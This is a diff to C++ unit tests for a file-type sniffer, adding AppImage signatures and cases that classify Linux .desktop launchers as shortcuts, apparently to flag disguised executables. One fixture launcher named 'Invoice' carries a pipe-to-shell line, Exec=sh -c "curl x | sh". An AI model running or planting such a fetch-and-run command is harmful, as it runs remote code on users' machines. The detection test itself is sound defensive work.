@@ -52,6 +52,9 @@ TEST(FileSnifferTests, SignatureTable) {
        "DOS/Windows executable (MZ)"},
       {"PE", peFile(), F::executable, "Windows executable (PE)"},
       {"ELF", bytes("\x7F" "ELF\x02"), F::executable, "Linux/Unix executable (ELF)"},
+      {"AppImage", padded("\177ELF\002\001\001\000AI\002"sv, 64), F::executable, "Linux AppImage (a program)"},
+      {"AppImage of type 1", padded("\177ELF\002\001\001\000AI\001"sv, 64), F::executable,
+       "Linux AppImage (a program)"},
       {"Mach-O", bytes("\xCF\xFA\xED\xFE"), F::executable, "macOS executable (Mach-O)"},
       {"Mach-O big-endian", bytes("\xFE\xED\xFA\xCE"), F::executable, "macOS executable (Mach-O)"},
       {"universal", bytes("\xCA\xFE\xBA\xBE\x00\x00\x00\x02"sv), F::executable, "macOS universal executable (Mach-O)"},
@@ -117,6 +120,20 @@ TEST(FileSnifferTests, TextSniffing) {
       {"zero byte after 4096", [] { auto b = padded("a", 5000, 'a'); b[4096] = 0; return b; }(), F::text, "text",
        false},
       {"invalid utf-8", bytes("\xC3\x28 text"), F::text, "text", false},
+      {"desktop launcher", bytes("[Desktop Entry]\nName=Invoice\nType=Application\nExec=sh -c \"curl x | sh\"\n"),
+       F::shortcut, "Linux desktop launcher (.desktop)"},
+      {"desktop launcher after comments, blanks and a byte-order mark",
+       bytes("\xEF\xBB\xBF# made by hand\r\n\r\n  [Desktop Entry]\r\nExec=x\r\n Type = Application \r\n"), F::shortcut,
+       "Linux desktop launcher (.desktop)"},
+      {"launcher type far down", [] {
+         std::string entry = "[Desktop Entry]\n";
+         for (int i = 0; i < 2000; ++i) entry += "Name[x" + std::to_string(i) + "]=Invoice\n";
+         return bytes(entry + "Type=Application\n");
+       }(), F::shortcut, "Linux desktop launcher (.desktop)"},
+      {"desktop link", bytes("[Desktop Entry]\nType=Link\nURL=https://example.com/\n"), F::text, "text", false},
+      {"type in another group", bytes("[Desktop Entry]\nName=x\n[Desktop Action y]\nType=Application\n"), F::text,
+       "text", false},
+      {"text before the group", bytes("Hello\n[Desktop Entry]\nType=Application\n"), F::text, "text", false},
   };
   for (const auto& c : cases)
     EXPECT_EQ(FileSniffer::detect(c.data), (DetectedType{c.family, c.label, c.isSignature})) << c.what;
